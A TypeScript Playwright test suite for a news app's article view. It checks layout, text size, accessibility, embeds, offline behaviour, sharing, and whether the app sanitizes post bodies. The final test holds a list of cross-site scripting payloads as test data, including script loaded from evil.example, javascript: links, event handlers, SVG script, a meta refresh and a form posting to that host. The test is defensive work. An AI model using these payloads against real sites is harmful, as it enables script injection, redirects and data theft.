/*
 * Opens demo posts in the built app and checks the article view: layout at several window sizes,
 * text size, embeds, pictures with less data or no network, sharing, and what remains of post
 * bodies full of active HTML. Settings and theme are switched through the app's
 * `window.quelvarTest` hook; results are read from the page. An embed page reports its height by
 * message and the view makes its frame 10 pixels higher, so embedFrame waits for the loaded mark
 * before a test measures a frame or runs code inside it.
 */
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { expect, type Frame, type Page, test } from "@playwright/test";
import { appBuild, closeAppBuildsAfterAll } from "./support/app-build.ts";
import {
  demoPosts,
  demoPostWith,
  openArticle,
  openOnline,
  type PostJson,
  postWithBody,
} from "./support/article-posts.ts";
import { seriousAxeFindings } from "./support/axe.ts";
import { saveScreenshot, screenshotSizes } from "./support/screenshots.ts";

test.describe.configure({ timeout: 60_000 });
// The button and notice texts looked up below are Spanish, so they depend on this locale.
test.use({ locale: "es-ES", viewport: screenshotSizes.phone });
closeAppBuildsAfterAll();

/**
 * A locator looks its element up anew at each use, so it still works after the article is closed
 * and another one opened.
 */
const article = (page: Page) => page.locator(".article-view");

function media(post: PostJson): { full: string; thumbnail: string } {
  // The cast describes just the fields read here and checks nothing at run time. An empty list of
  // media is caught by the throw below.
  const embedded = post._embedded as {
    "wp:featuredmedia": {
      source_url: string;
      media_details: { sizes: { thumbnail: { source_url: string } } };
    }[];
  };
  const first = embedded["wp:featuredmedia"][0];
  if (!first) throw new Error("The post has no featured media");
  return { full: first.source_url, thumbnail: first.media_details.sizes.thumbnail.source_url };
}

/** The frame of the embed page in the article, once it has loaded. */
async function embedFrame(page: Page, channel: string): Promise<Frame> {
  const view = article(page).locator(`[data-embed="${channel}"]`).first();
  // A frame off screen is not drawn, so its page measures itself only once it is seen.
  await view.scrollIntoViewIfNeeded();
  await expect(view).toHaveAttribute("data-loaded", "true", { timeout: 15_000 });
  const frame = await view.locator("iframe").elementHandle();
  // contentFrame gives the frame's own document context, in which evaluate runs. It is null when
  // the element has no frame, hence the check.
  const content = await frame?.contentFrame();
  if (!content) throw new Error(`No frame for ${channel}`);
  return content;
}

/**
 * Measures the iframe element from the outside, in the app's page, while the height inside is read
 * through the Frame that embedFrame returns.
 */
const frameHeight = (page: Page, channel: string) =>
  article(page)
    .locator(`[data-embed="${channel}"] iframe`)
    .first()
    .evaluate((frame) => frame.getBoundingClientRect().height);

test("an article opens on a phone with its header, picture, body and a tweet sized by its page", async ({
  page,
}) => {
  const post = await demoPostWith(/twitter-tweet/, /wp-block-image/);
  await openOnline(page, await appBuild());
  await openArticle(page, post);
  await expect(page.getByRole("heading", { name: "Detalles" })).toBeVisible();
  await expect(article(page).locator(".article-header-image img[data-image=loaded]")).toBeVisible();
  await expect(
    article(page).locator(".article-image img[data-image=loaded]").first(),
  ).toBeVisible();
  const tweet = await embedFrame(page, "ExtendeTweeter");
  await expect(tweet.locator("[data-tweet-id]")).toBeVisible();
  const reported = await tweet.evaluate(() => document.body.offsetHeight);
  // The frame is resized after a message from its page, so the height is polled. A body of 600
  // pixels would need a frame of 610.
  await expect.poll(() => frameHeight(page, "ExtendeTweeter")).toBe(reported + 10);
  await saveScreenshot(page, "article-phone-tweet-light");
  await article(page).evaluate((view) => view.scrollTo(0, 0));
  await saveScreenshot(page, "article-phone-light");
  await page.evaluate(() => window.quelvarTest?.toggleDarkMode());
  await expect(page.locator("html")).toHaveAttribute("data-theme", "dark");
  // The view was scrolled back to the top for the last picture. embedFrame brings the tweet on
  // screen again and waits for its loaded mark before the dark picture is taken.
  await embedFrame(page, "ExtendeTweeter");
  await saveScreenshot(page, "article-phone-tweet-dark");
  await article(page).evaluate((view) => view.scrollTo(0, 0));
  await saveScreenshot(page, "article-phone-dark");
});

test("the smallest phone shows the article without sideways scrolling and with big enough controls", async ({
  page,
}) => {
  await page.setViewportSize({ width: 320, height: 568 });
  const post = await demoPostWith(/<ul>/, /twitter-tweet/);
  await openOnline(page, await appBuild());
  await openArticle(page, post);
  await embedFrame(page, "ExtendeTweeter");
  // scrollWidth grows with whatever sticks out at the side, so one element wider than the window
  // pushes it above 320.
  const overflow = await page.evaluate(() => document.documentElement.scrollWidth);
  expect(overflow).toBeLessThanOrEqual(320);
  const small = await page
    .locator(".details-post-bar button, .article-author")
    .evaluateAll(
      (buttons) =>
        buttons
          .map((button) => button.getBoundingClientRect())
          .filter((box) => box.width < 44 || box.height < 44).length,
    );
  expect(small).toBe(0);
  await saveScreenshot(page, "article-phone-320");
});

test("the text size steps up and down, is remembered, and the page passes axe in both themes", async ({
  page,
}) => {
  const post = await demoPostWith(/<ul>/);
  await openOnline(page, await appBuild());
  await openArticle(page, post);
  const paragraph = article(page).locator(".html-p").first();
  // Reads the computed size afresh at each call, so polling sees the change after a click.
  const size = () => paragraph.evaluate((element) => getComputedStyle(element).fontSize);
  await expect.poll(size).toBe("16px");
  const larger = page.getByRole("button", { name: "Texto más grande" });
  await larger.click();
  await expect.poll(size).toBe("20px");
  await larger.click();
  await expect.poll(size).toBe("24px");
  // The steps go 16, 20, 24, and 24 is the last one, where the button must stop offering more.
  await expect(larger).toBeDisabled();
  await page.getByRole("button", { name: "Texto más pequeño" }).click();
  await expect.poll(size).toBe("20px");
  // Leaving and reopening the article shows that the size of 20 outlives the view.
  await page.goBack();
  await openArticle(page, post);
  await expect.poll(size).toBe("20px");
  await larger.focus();
  await page.keyboard.press("Enter");
  await expect.poll(size).toBe("24px");
  expect(await seriousAxeFindings(page)).toEqual([]);
  await page.evaluate(() => window.quelvarTest?.toggleDarkMode());
  await expect(page.locator("html")).toHaveAttribute("data-theme", "dark");
  // The check is repeated because the colours, and with them the contrast, differ between the
  // themes.
  expect(await seriousAxeFindings(page)).toEqual([]);
});

test("a Facebook post shows through the plugin page, its frame and plugin as wide as the window less 48", async ({
  page,
}) => {
  await openOnline(page, await appBuild());
  await openArticle(page, await demoPostWith(/fb-post/));
  const facebook = await embedFrame(page, "ExtendeFacebook");
  // This runs inside the embed page, so the iframe found here is the plugin's, nested one level
  // below the app's own frame.
  const plugin = await facebook.evaluate(() => {
    const frame = document.querySelector("iframe");
    return { width: frame?.getAttribute("width"), src: frame?.getAttribute("src") ?? "" };
  });
  // The attribute is text and keeps its decimal, so "342" would fail. The number is a window of
  // 390 less 48, and the same text must stand in the plugin's address.
  expect(plugin.width).toBe("342.0");
  const address = new URL(plugin.src);
  expect(address.pathname).toBe("/embeds/facebook/plugins/post.php");
  expect(address.searchParams.get("width")).toBe("342.0");
  expect(address.searchParams.get("href")).toMatch(
    /^https:\/\/facebook\.example\/quelvar\/posts\//,
  );
  await expect(facebook.frameLocator("iframe").getByText("Demo Facebook post")).toBeVisible();
});

test("the home detail pane shows the article on a wide window", async ({ page }) => {
  await page.setViewportSize(screenshotSizes.desktop);
  const post = await demoPostWith(/instagram-media/);
  await openOnline(page, await appBuild());
  // The post is handed over as an argument because a function run in the page cannot see the
  // test's variables.
  await page.evaluate((json) => window.quelvarTest?.showInDetailPane(json), post);
  const pane = page.locator(".details-two .article-view");
  await expect(pane).toBeVisible();
  await embedFrame(page, "ExtendeIntragram");
  await expect(page.locator(".detail-pane-share")).toBeVisible();
  await saveScreenshot(page, "article-desktop-instagram-light");
  await pane.evaluate((view) => view.scrollTo(0, 0));
  await saveScreenshot(page, "article-desktop-light");
  await page.evaluate(() => window.quelvarTest?.toggleDarkMode());
  await embedFrame(page, "ExtendeIntragram");
  await saveScreenshot(page, "article-desktop-instagram-dark");
  await pane.evaluate((view) => view.scrollTo(0, 0));
  await saveScreenshot(page, "article-desktop-dark");
});

test.describe("a widgets script of a test's own", () => {
  // Requests of a sandboxed frame cannot be routed, so the script comes from a server of
  // this test's, named in the configuration the app loads; the service worker is kept out
  // so it cannot answer the configuration from its cache.
  test.use({ serviceWorkers: "block" });
  let scriptServer: Server;

  test.beforeAll(async () => {
    scriptServer = createServer((_request, response) => {
      // Every request gets the same script, whatever its path. Its createTweet adds a box 600
      // pixels high in place of a tweet, which fixes the height the embed page reports.
      response.writeHead(200, { "Content-Type": "text/javascript" });
      response.end(
        'window.twttr={widgets:{createTweet:function(id,target){var d=document.createElement("div");d.style.height="600px";target.appendChild(d);return Promise.resolve(d);}}};',
      );
    });
    // Port 0 lets the system pick a free port. The test can read the number only once the server
    // is listening, so this waits for the callback.
    await new Promise<void>((listening) => scriptServer.listen(0, "127.0.0.1", listening));
  });

  test.afterAll(() => new Promise<void>((closed) => scriptServer.close(() => closed())));

  test("a tweet page reporting 600 gives a view 610 high; messages from anywhere else change nothing", async ({
    page,
  }) => {
    const { port } = scriptServer.address() as AddressInfo;
    // The route has to be in place before openOnline loads the app. The shipped configuration is
    // fetched and only the line of the widgets host is replaced; the `m` flag lets ^ and $ match
    // at that line's ends.
    await page.route("**/.env", async (route) => {
      const shipped = await (await route.fetch()).text();
      const body = shipped.replace(
        /^TWITTER_WIDGETS_HOST=.*$/m,
        `TWITTER_WIDGETS_HOST=http://127.0.0.1:${port}`,
      );
      await route.fulfill({ body, contentType: "text/plain" });
    });
    await openOnline(page, await appBuild());
    await openArticle(page, await demoPostWith(/twitter-tweet/));
    const tweet = await embedFrame(page, "ExtendeTweeter");
    // 600 from the script's box plus 10.
    await expect.poll(() => frameHeight(page, "ExtendeTweeter")).toBe(610);
    // The first messages name the right channel but come from the wrong sender: the app's own
    // window and a frame that belongs to no embed. Had either been obeyed, the height would become
    // 1009.
    await page.evaluate(() => {
      window.postMessage({ channel: "ExtendeTweeter", message: "999" }, "*");
      const stranger = document.createElement("iframe");
      stranger.srcdoc = `<script>parent.postMessage({channel:"ExtendeTweeter",message:"999"},"*")</script>`;
      document.body.append(stranger);
    });
    // These come from the right frame but carry the wrong content: another channel, a height that
    // is no number, and a bare string without a channel.
    await tweet.evaluate(() => {
      parent.postMessage({ channel: "ExtendeFacebook", message: "50" }, "*");
      parent.postMessage({ channel: "ExtendeTweeter", message: "tall" }, "*");
      parent.postMessage("999", "*");
    });
    // Messages arrive later, and a height that stays the same gives nothing to wait for, so a
    // fixed pause gives them time to do their work.
    await page.waitForTimeout(300);
    expect(await frameHeight(page, "ExtendeTweeter")).toBe(610);
    // A proper message from the same frame still counts, 300 giving 310. This shows that the view
    // was listening while it ignored the others.
    await tweet.evaluate(() =>
      parent.postMessage({ channel: "ExtendeTweeter", message: "300" }, "*"),
    );
    await expect.poll(() => frameHeight(page, "ExtendeTweeter")).toBe(310);
  });
});

test("the data saver shows the thumbnail in the header while body pictures keep their own addresses", async ({
  page,
}) => {
  const post = await demoPostWith(/wp-block-image/);
  await openOnline(page, await appBuild());
  // Set before the article opens, so the header's first picture already follows the setting.
  await page.evaluate(() => window.quelvarTest?.putSetting("lessData", true));
  await openArticle(page, post);
  const header = article(page).locator(".article-header-image img.cached-image-picture");
  await expect(header).toHaveAttribute("src", media(post).thumbnail);
  // Takes the address of the first block picture from the post's HTML, to compare with what the
  // first picture of the article loads.
  const bodySource = /<figure class="wp-block-image[^>]*><img [^>]*src="([^"]+)"/.exec(
    post.content.rendered,
  )?.[1];
  await expect(
    article(page).locator(".article-image img.cached-image-picture").first(),
  ).toHaveAttribute("src", bodySource ?? "");
});

test("disconnected: the header shows the thumbnail, body pictures are placeholders, embeds are text", async ({
  page,
}) => {
  const post = await demoPostWith(/wp-block-image/, /twitter-tweet/);
  await openOnline(page, await appBuild());
  await page.evaluate(() => window.quelvarTest?.putSetting("disconnect", true));
  await openArticle(page, post);
  await expect(
    article(page).locator(".article-header-image img.cached-image-picture"),
  ).toHaveAttribute("src", media(post).thumbnail);
  await expect(
    article(page).locator(".article-image [data-image=placeholder]").first(),
  ).toBeVisible();
  // Not even an empty frame may remain, since the tweet is shown as text in the box checked next.
  await expect(article(page).locator("iframe")).toHaveCount(0);
  await expect(article(page).locator(".article-box-soft", { hasText: "@quelvar" })).toBeVisible();
  // The setting changes while the article stays open, so the tweet's frame has to appear without
  // reopening it.
  await page.evaluate(() => window.quelvarTest?.putSetting("disconnect", false));
  await embedFrame(page, "ExtendeTweeter");
});

test("an article read once online reads again offline: text, header picture and body pictures", async ({
  page,
  context,
}) => {
  const post = await demoPostWith(/wp-block-image/, /twitter-tweet/);
  await openOnline(page, await appBuild());
  // Requests go through the service worker only once it controls the page, and the reload without
  // a network further down depends on it.
  await expect
    .poll(() => page.evaluate(() => navigator.serviceWorker.controller !== null), {
      timeout: 15_000,
    })
    .toBe(true);
  await openArticle(page, post);
  // Both kinds of picture must have finished loading before the network is cut, or there would be
  // no copy to show later.
  await expect(
    article(page).locator(".article-image img[data-image=loaded]").first(),
  ).toBeVisible();
  await expect(article(page).locator(".article-header-image img[data-image=loaded]")).toBeVisible();
  await context.setOffline(true);
  await page.reload();
  await expect(page.locator('[data-route="/layout"]')).toBeVisible({ timeout: 15_000 });
  // The reload made a new page, so the test hook has to be there again before it is called.
  await page.waitForFunction(() => window.quelvarTest !== undefined);
  expect(await page.evaluate(() => window.quelvarTest?.isConnected())).toBe(false);
  await openArticle(page, post);
  const header = article(page).locator(".article-header-image img[data-image=loaded]");
  await expect(header).toBeVisible();
  // Without a network the header keeps the full picture it loaded earlier, unlike the "disconnect"
  // setting, which switches it to the thumbnail.
  await expect(header).toHaveAttribute("src", media(post).full);
  await expect(
    article(page).locator(".article-image img[data-image=loaded]").first(),
  ).toBeVisible();
  await expect(article(page).locator("iframe")).toHaveCount(0);
  await expect(article(page).locator(".html-p").first()).not.toBeEmpty();
});

test.describe("sharing", () => {
  const notice = (page: Page, text: string) => page.getByText(text);

  test("without a share sheet the link is copied and the notice says so", async ({
    page,
    context,
  }) => {
    // Reading the clipboard back below needs the permission as much as the app's writing does.
    await context.grantPermissions(["clipboard-read", "clipboard-write"]);
    const post = await demoPostWith(/<p>/);
    await openOnline(page, await appBuild());
    await openArticle(page, post);
    await page.getByRole("button", { name: "Compartir" }).click();
    await expect(notice(page, "Enlace copiado. Péguelo donde quiera compartirlo")).toBeVisible();
    expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(post.link);
    await expect(page.locator('[aria-busy="true"][role="status"]')).toHaveCount(0);
  });

  test("with a share sheet the cached thumbnail goes with the title and link; a dismissed sheet says nothing", async ({
    page,
  }) => {
    // The init script runs before the app's own code, so the app finds a share sheet from the
    // start. `answer` is read at each call, which lets the test switch from sharing to dismissing
    // without a reload.
    await page.addInitScript(() => {
      const record = { answer: "share", shared: [] as unknown[] };
      Object.assign(window, { shareRecord: record });
      Object.assign(navigator, {
        canShare: () => true,
        share: async (data: ShareData) => {
          // Browsers reject with an AbortError when the reader closes the sheet. Nothing is
          // recorded in that case.
          if (record.answer === "abort") throw new DOMException("dismissed", "AbortError");
          record.shared.push({
            title: data.title,
            text: data.text,
            url: data.url,
            files: (data.files ?? []).map((file) => file.type),
          });
        },
      });
    });
    // The oldest post: its thumbnail is in no home block, whose pictures would cache it first
    // as an unreadable cross-origin copy.
    const post = (await demoPosts()).at(-1);
    if (!post) throw new Error("The demo newsroom has no posts");
    await openOnline(page, await appBuild());
    // The thumbnail is put in the cache before the article opens. The 64 zero bytes are no real
    // picture; the test looks at the type of the shared file, not at what it shows.
    await page.evaluate(async (url) => {
      const cache = await caches.open("cachedimages");
      await cache.put(
        url,
        new Response(new Blob([new Uint8Array(64)]), { headers: { "Content-Type": "image/jpeg" } }),
      );
    }, media(post).thumbnail);
    await openArticle(page, post);
    await page.getByRole("button", { name: "Compartir" }).click();
    await expect(notice(page, "Gracias por compartir")).toBeVisible();
    const title = await article(page).locator(".article-title").textContent();
    const shared = await page.evaluate(
      () => (window as unknown as { shareRecord: { shared: unknown[] } }).shareRecord.shared,
    );
    // The link travels as the text. toEqual passes over the undefined `url`, but a url that was
    // set would fail. The file must be a PNG although the cached copy is marked as JPEG.
    expect(shared).toEqual([{ title, text: post.link, files: ["image/png"] }]);

    await page.evaluate(() => {
      (window as unknown as { shareRecord: { answer: string } }).shareRecord.answer = "abort";
    });
    // The first notice has to be gone before the second try, or the check after it could meet the
    // old one.
    await expect(notice(page, "Gracias por compartir")).toHaveCount(0, { timeout: 5000 });
    await page.getByRole("button", { name: "Compartir" }).click();
    // A check for absence passes at once, so the pause gives a wrong notice time to appear.
    await page.waitForTimeout(500);
    await expect(notice(page, "Gracias por compartir")).toHaveCount(0);
    await expect(page.locator('[aria-busy="true"][role="status"]')).toHaveCount(0);
  });
});

/**
 * The one outside address the bodies may load; the request check at the end compares it in full.
 */
const picture = "https://img.example/ok.png";

/**
 * Each pair is a step name and the HTML of one post. The alerts are numbered so that a failure
 * tells which snippet ran: "dialog 7" would be the first link of the javascript: body.
 */
const hostileBodies: readonly (readonly [string, string])[] = [
  [
    "script tags in every casing",
    `<script>alert(1)</script><SCRIPT>alert(2)</SCRIPT><ScRiPt src="https://evil.example/x.js"></ScRiPt><p>after</p>`,
  ],
  [
    "event handlers",
    `<img src="${picture}" onerror="alert(3)" onload="alert(4)"><p onclick="alert(5)" onmouseover="alert(6)">tap here</p>`,
  ],
  [
    "javascript: in every address",
    `<p><a href="javascript:alert(7)">one</a> <a href="JaVaScRiPt:alert(8)">two</a> <a href=" javascript:alert(9)">three</a></p><iframe src="javascript:alert(10)"></iframe><video src="javascript:alert(11)" poster="javascript:alert(12)"></video><audio src="javascript:alert(13)"></audio><img src="javascript:alert(14)"><object data="javascript:alert(15)"></object><embed src="javascript:alert(16)">`,
  ],
  [
    "entity-encoded schemes",
    `<p><a href="&#106;avascript:alert(17)">four</a> <a href="java&#x09;script:alert(18)">five</a> <a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(19)">six</a></p>`,
  ],
  [
    "data: addresses outside SVG pictures",
    `<iframe src="data:text/html,<script>alert(20)</script>"></iframe><img src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="><a href="data:text/html,<script>alert(21)</script>">seven</a>`,
  ],
  ["srcdoc", `<iframe srcdoc="<script>parent.alert(22)</script>"></iframe>`],
  [
    "SVG with script and onload",
    `<svg onload="alert(23)" viewBox="0 0 10 10"><script>alert(24)</script><a href="javascript:alert(25)"><text x="1" y="5">svg</text></a><image href="https://evil.example/i.png"/><use href="https://evil.example/s.svg#a"/><foreignObject><img src="https://evil.example/f.png"></foreignObject><animate attributeName="href" to="javascript:alert(26)"/></svg>`,
  ],
  [
    "base and meta refresh",
    `<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><p><a href="/relative">relative</a></p>`,
  ],
  [
    "forms",
    `<form action="https://evil.example/" method="post"><input name="q" value="x"><button type="submit">Send</button></form><p>after form</p>`,
  ],
  [
    "CSS overlays and outside styles",
    `<div style="position:fixed;inset:0;z-index:9999;background:red">overlay</div><style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/a.css"><p style="background:url(https://evil.example/bg.png)">styled</p>`,
  ],
  [
    "source sets and links that leave",
    `<img src="${picture}" srcset="https://evil.example/a.png 2x"><p><a href="https://evil.example/" target="_top">leave</a></p>`,
  ],
];

test("hostile post bodies run nothing, navigate nowhere and load only their pictures", async ({
  page,
}) => {
  // Both lists fill from listeners set before the app opens and run on through all the bodies, so
  // they are judged once, after the loop.
  const events: string[] = [];
  const requests: string[] = [];
  page.on("dialog", (dialog) => {
    events.push(`dialog ${dialog.message()}`);
    // An open dialog holds up the page until it is answered, so it is dismissed as soon as it is
    // noted.
    void dialog.dismiss();
  });
  page.on("pageerror", (error) => events.push(`error ${error.message}`));
  page.on("popup", () => events.push("popup"));
  page.on("request", (request) => requests.push(request.url()));
  const build = await appBuild();
  await openOnline(page, build);
  const appOrigin = new URL(build.url).origin;
  for (const [name, html] of hostileBodies) {
    await test.step(name, async () => {
      await openArticle(page, await postWithBody(html));
      // Links and click handlers act only when clicked, so each link and paragraph is. `force`
      // skips the checks that an element can be clicked, and a click that fails anyway is ignored,
      // as only its effects matter.
      for (const target of await article(page)
        .locator(".article-body a, .article-body .html-p")
        .all())
        await target.click({ force: true, trial: false }).catch(() => undefined);
      // Leaves time for a navigation, popup or request that a click started.
      await page.waitForTimeout(200);
      // Only the origin is compared, since opening an article may change the path within the app.
      expect(new URL(page.url()).origin).toBe(appOrigin);
      // The root would be hidden if the body{display:none} rule among the snippets took effect.
      await expect(page.locator("#root")).toBeVisible();
      expect(
        await article(page).evaluate((view) => {
          const found: string[] = [];
          for (const element of view.querySelectorAll(".article-body *")) {
            for (const attribute of element.attributes) {
              // Matches handler names in any casing, and srcdoc, whatever the value.
              if (/^on/i.test(attribute.name) || attribute.name === "srcdoc")
                found.push(attribute.name);
              // The parser has already decoded entities in attribute values, so "&#106;avascript:"
              // is seen here as "javascript:". Leading spaces are allowed for, as in the third
              // link of that body.
              if (/^\s*(javascript|data):/i.test(attribute.value)) found.push(attribute.value);
            }
            // Frames and SVG elements are not on this list; they are judged by the attributes they
            // carry.
            if (/^(script|style|base|meta|form|input|link|object|embed)$/i.test(element.localName))
              found.push(element.localName);
          }
          // Returning the names and values found, not a yes or no, lets a failed comparison print
          // what was left in the body.
          return found;
        }),
      ).toEqual([]);
      await page.goBack();
    });
  }
  expect(events).toEqual([]);
  const outside = requests.filter((url) => {
    const origin = new URL(url).origin;
    // The picture is matched by its whole address, so another file from the same host would be
    // reported as outside.
    return origin !== appOrigin && origin !== "http://127.0.0.1:8787" && url !== picture;
  });
  expect(outside).toEqual([]);
});
